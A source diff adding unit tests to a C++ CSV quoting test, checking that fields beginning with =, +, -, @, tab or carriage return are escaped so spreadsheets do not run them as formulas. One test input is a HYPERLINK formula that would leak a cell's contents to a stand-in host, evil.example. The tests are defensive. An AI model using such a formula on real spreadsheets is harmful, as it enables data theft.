@@ -85,6 +85,16 @@ TEST(FormatQuotingTest, each_format_writes_the_awkward_texts_its_reader_needs) {
   EXPECT_EQ(csv_field("a, b"), "\"a, b\"");
   EXPECT_EQ(csv_field("say \"hi\""), "\"say \"\"hi\"\"\"");
   EXPECT_EQ(csv_field(" padded"), "\" padded\"");
+  // A spreadsheet would run these as formulas: each is text behind an apostrophe.
+  for (const char* formula :
+       {"=HYPERLINK(\"http://evil.example/?\"&D3)", "+1", "-1", "@SUM(A1)", "\tx", "\rx"}) {
+    SCOPED_TRACE(formula);
+    std::string expected = "\"'";
+    for (const char* c = formula; *c != 0; ++c)
+      expected += *c == '"' ? std::string("\"\"") : std::string(1, *c);
+    EXPECT_EQ(csv_field(formula), expected + "\"");
+  }
+  EXPECT_EQ(csv_field("a=b"), "a=b");
 
   EXPECT_EQ(vcard_text("a,b;c\\d"), "a\\,b\\;c\\\\d");
 
